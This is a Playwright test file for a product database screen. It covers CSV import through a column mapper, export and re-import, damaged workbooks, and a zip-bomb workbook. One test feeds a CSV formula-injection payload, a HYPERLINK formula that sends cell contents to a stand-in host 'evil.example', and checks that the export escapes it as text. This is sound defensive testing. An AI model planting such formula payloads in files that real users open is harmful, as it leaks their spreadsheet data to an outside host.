// The product database screen in the real application window: a spreadsheet
// chosen through the real file chooser goes through the mapper into the
// database; the CSV export, the products deleted on the products screen and
// the exported file imported again give back the same database.
import { execFileSync } from 'node:child_process';
import { existsSync, readFileSync, rmSync } from 'node:fs';
import path from 'node:path';
import { expect, test, type Page } from '@playwright/test';
import { xlsxBomb } from '../testing/zip-bomb.js';
import { freshDir, startApp, type RunningApp } from './app.js';

let app: RunningApp;
let saveDir: string;
test.beforeEach(async () => {
  saveDir = freshDir('save');
  app = await startApp({ env: { STICKORA_SAVE_DIR: saveDir } });
});
test.afterEach(async () => {
  await app.stop();
});

/** Every product's values, read from the interface's stored document. */
async function storedRows(page: Page): Promise<Array<Record<string, string>>> {
  return page.evaluate(async () => {
    const snap = await globalThis.stickoraHost!.storeAll!();
    const d = JSON.parse(snap.values.tq_studio_v1) as { db: { fields: string[]; rows: Array<{ v: Record<string, string> }> } };
    return d.db.rows.map((r) => Object.fromEntries(d.db.fields.map((f) => [f, r.v[f] ?? ''])));
  });
}

async function chooseSheet(page: Page, file: { name: string; buffer: Buffer } | string): Promise<void> {
  const choosing = page.waitForEvent('filechooser');
  await page.locator('#impBtn').click();
  const chooser = await choosing;
  expect(await chooser.element().getAttribute('accept')).toBe('.xlsx,.csv,.txt');
  await chooser.setFiles(typeof file === 'string' ? file : { ...file, mimeType: 'text/csv' });
}

/** Deletes every product on the products screen, and waits until the store holds none. */
async function deleteAllProducts(page: Page): Promise<void> {
  await page.locator('[data-tab="prod"]').click();
  await page.locator('#selAll').check();
  await page.locator('#delSelProd').click();
  await page.locator('[data-testid="ask-ok"]').click();
  await expect.poll(async () => (await storedRows(page)).length).toBe(0);
}

/**
 * Exports the database and answers the file. Tests of this file share one
 * window and one save folder: an earlier export is taken away first, so the
 * file found is this export's own.
 */
async function exportCsv(page: Page): Promise<string> {
  const names = ['product-database.csv', 'base-de-produits.csv'].map((n) => path.join(saveDir, n));
  for (const n of names) rmSync(n, { force: true });
  await page.locator('#expCsv').click();
  await expect.poll(() => names.some(existsSync), { timeout: 30_000 }).toBe(true);
  // The window's download takes its name only once it is complete.
  return names.find(existsSync)!;
}

test('CSV in through the mapper, exported, products deleted, the export imported: the same database', async () => {
  const { page } = app;
  await page.locator('[data-tab="db"]').click();
  const fields = await page.locator('#dbChips .db-chip-name').allTextContents();
  expect(fields).toHaveLength(3);
  const [nameField, priceField, skuField] = fields;

  // A workbook-style CSV: French headers, a column with no field, quoted values.
  const csv =
    '\ufeffProduit;Prix de vente;SKU;Couleur\r\n' +
    'Vis à bois;12,50;4006381333931;rouge\r\n' +
    '"Écrou ""papillon""\nlaiton";3,25;"x;y";\r\n' +
    ';;;\r\n' +
    '"Clou; 5 cm";;123;bleu\r\n';
  await chooseSheet(page, { name: 'stock.csv', buffer: Buffer.from(csv) });
  const mapper = page.locator('#mapper');
  await expect(mapper.locator('h2')).toHaveText(/\(3\b/); // the blank line is no row
  await expect(mapper.locator('#mapFields select').nth(0)).toHaveValue('0');
  await expect(mapper.locator('#mapFields select').nth(1)).toHaveValue('1');
  await expect(mapper.locator('#mapFields select').nth(2)).toHaveValue('2');
  await expect(mapper.locator('#mapNew .db-map-create')).toHaveCount(1);
  await mapper.locator('#mapGo').click();
  await expect(mapper).toHaveCount(0);
  await expect(page.locator('#dbChips .db-chip-name')).toHaveText([nameField, priceField, skuField, 'Couleur']);

  const before = await storedRows(page);
  const imported = before.slice(-3);
  expect(imported).toEqual([
    { [nameField]: 'Vis à bois', [priceField]: '12,50', [skuField]: '4006381333931', Couleur: 'rouge' },
    { [nameField]: 'Écrou "papillon"\nlaiton', [priceField]: '3,25', [skuField]: 'x;y', Couleur: '' },
    { [nameField]: 'Clou; 5 cm', [priceField]: '', [skuField]: '123', Couleur: 'bleu' },
  ]);

  // Export the whole database.
  const file = await exportCsv(page);
  const exported = readFileSync(file, 'utf8');
  expect(exported.startsWith('\ufeff')).toBe(true);

  // Delete every product on the products screen.
  await deleteAllProducts(page);

  // Import the export: every column is guessed, nothing to create.
  await page.locator('[data-tab="db"]').click();
  await chooseSheet(page, file);
  await expect(mapper.locator('#mapNew')).toBeHidden();
  await mapper.locator('#mapGo').click();
  await expect(mapper).toHaveCount(0);
  await expect.poll(() => storedRows(page)).toEqual(before);
});

/** LibreOffice's command, when it is installed (Debian libreoffice-calc-nogui). */
function soffice(): string | null {
  try {
    execFileSync('soffice', ['--version'], { stdio: 'ignore', timeout: 60_000 });
    return 'soffice';
  } catch {
    return null;
  }
}

test('values that look like formulas are exported as text: LibreOffice runs none, and the import gives them back', async () => {
  const { page } = app;
  await page.locator('[data-tab="db"]').click();
  const [nameField, priceField, skuField] = await page.locator('#dbChips .db-chip-name').allTextContents();
  const csv =
    `\ufeff${nameField};${priceField};${skuField}\r\n` +
    '"=HYPERLINK(""http://evil.example/?""&A1;""Prix"")";-2,50;@SUM(A1:A9)\r\n' +
    '+1 514 555 0199;-1+2;\'=déjà marqué\r\n';
  await chooseSheet(page, { name: 'formules.csv', buffer: Buffer.from(csv) });
  await page.locator('#mapGo').click();
  const before = await storedRows(page);
  expect(before.slice(-2)).toEqual([
    { [nameField]: '=HYPERLINK("http://evil.example/?"&A1;"Prix")', [priceField]: '-2,50', [skuField]: '@SUM(A1:A9)' },
    { [nameField]: '+1 514 555 0199', [priceField]: '-1+2', [skuField]: '=déjà marqué' },
  ]);

  const file = await exportCsv(page);
  const lines = readFileSync(file, 'utf8').split('\r\n');
  expect(lines).toContain(`"'=HYPERLINK(""http://evil.example/?""&A1;""Prix"")";-2,50;'@SUM(A1:A9)`);
  expect(lines).toContain("'+1 514 555 0199;'-1+2;'=déjà marqué");

  const lo = soffice();
  if (lo) {
    // Opened in a real spreadsheet (";" separated, UTF-8): no cell of the file is a formula.
    const out = freshDir('lo');
    execFileSync(lo, ['--headless', '--infilter=CSV:59,34,76,1', '--convert-to', 'xlsx', '--outdir', out, file], {
      env: { ...process.env, HOME: out },
      stdio: 'ignore',
      timeout: 120_000,
    });
    const xlsx = path.join(out, path.basename(file).replace(/\.csv$/, '.xlsx'));
    const sheet = execFileSync('unzip', ['-p', xlsx, 'xl/worksheets/sheet1.xml'], { encoding: 'utf8' });
    expect(sheet).toContain('<sheetData>');
    expect(sheet).not.toMatch(/<f[ >]/);
  }

  // Read back by the program itself: the very same values.
  await deleteAllProducts(page);
  await page.locator('[data-tab="db"]').click();
  await chooseSheet(page, file);
  await page.locator('#mapGo').click();
  await expect.poll(() => storedRows(page)).toEqual(before);
});

test('a damaged workbook says why and changes nothing', async () => {
  const { page } = app;
  await page.locator('[data-tab="db"]').click();
  const before = await storedRows(page);
  await chooseSheet(page, { name: 'broken.xlsx', buffer: Buffer.from('PK\u0003\u0004 not really a workbook') });
  await expect(page.locator('#msg')).toHaveText(/^(Échec de l’importation : fichier \.xlsx invalide|Import failed: invalid \.xlsx file)$/);
  await expect(page.locator('#mapper')).toHaveCount(0);
  expect(await storedRows(page)).toEqual(before);
});

test('a 4 MB workbook that unpacks to 4 GiB is refused with its reason, and nothing changes', async () => {
  const { page } = app;
  await page.locator('[data-tab="db"]').click();
  const before = await storedRows(page);
  await chooseSheet(page, { name: 'bomb.xlsx', buffer: xlsxBomb(4) });
  await expect(page.locator('#msg')).toHaveText(
    /^(Échec de l’importation : le fichier dépasserait 128 Mo une fois décompressé|Import failed: the file would unpack to more than 128 MB)$/,
  );
  await expect(page.locator('#mapper')).toHaveCount(0);
  expect(await storedRows(page)).toEqual(before);
});
